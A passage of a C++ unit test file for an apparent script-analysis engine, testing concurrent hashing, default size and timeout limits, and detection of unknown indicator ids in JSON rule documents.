        Result more = e.Analyze(MemorySource(bytes), static_cast<int64_t>(bytes.size()), "x", {});
        if (more.SHA256 != base::Sha256Hex(bytes)) ++wrong[c];
      }
    });
  }
  // The threads use the locals above by reference, and wrong may be read only once all of them are
  // done.
  for (auto& t : callers) t.join();
  EXPECT_TRUE(allMet->load());
  EXPECT_THAT(wrong, ::testing::Each(0));
}

TEST(Limits, DefaultsApplyToZeroAndNegative) {
  Limits d = DefaultLimits();
  // 32 MiB, and below it 8 MiB for a section and 2 MiB for strings.
  EXPECT_EQ(d.MaxBytes, 33554432);
  EXPECT_EQ(d.MaxSectionBytes, 8388608);
  EXPECT_EQ(d.MaxStringBytes, 2097152);
  EXPECT_EQ(d.Timeout, std::chrono::seconds(30));
  Limits w = withDefaults({-1, 0, 5, std::chrono::nanoseconds(-3)});
  EXPECT_EQ(w.MaxBytes, d.MaxBytes);
  EXPECT_EQ(w.MaxSectionBytes, d.MaxSectionBytes);
  // The only positive value passed in, so the only one kept.
  EXPECT_EQ(w.MaxStringBytes, 5);
  EXPECT_EQ(w.Timeout, d.Timeout);
}

TEST(UnknownIndicators, ListsEachUnknownOncePerRule) {
  // "Rules" and "ID" are spelled this way to test keys that differ in case. Of the names used,
  // "ps-iex" is built in and "pkg-one" comes from extra, so only "made-up" is unknown. The second
  // rule hides it in nested lists under a key that is no operator, and the third uses it with
  // another fact, which must not count.
  const char* doc = R"({"Rules": [
    {"id": "SVHE-A", "match": {"all": [{"fact": "script.indicatorIds", "includes": "made-up"},
                                        {"not": {"fact": "script.indicatorIds", "includes": "made-up"}},
                                        {"fact": "script.indicatorIds", "includes": "ps-iex"},
                                        {"fact": "script.indicatorIds", "includes": "pkg-one"}]}},
    {"ID": "SVHE-B", "match": {"deep": [[{"fact": "script.indicatorIds", "includes": "made-up"}]]}},
    {"id": "SVHE-C", "match": {"fact": "script.language", "includes": "made-up"}},
    {"id": "SVHE-A", "match": {"fact": "script.indicatorIds", "includes": "made-up"}}]})";
  std::vector<std::string> extra = {"pkg-one"};
  auto r = UnknownIndicators(doc, extra);
  ASSERT_TRUE(r);
  // SVHE-A appears once although it names the indicator three times, across two rules with the
  // same id.
  EXPECT_THAT(*r, ElementsAre("SVHE-A: made-up", "SVHE-B: made-up"));
  // Text that is not JSON and a rules field that is not a list are errors, not empty answers.
  EXPECT_FALSE(UnknownIndicators("[", extra));
  EXPECT_FALSE(UnknownIndicators(R"({"rules": 3})", extra));
}

}  // namespace
}  // namespace engine
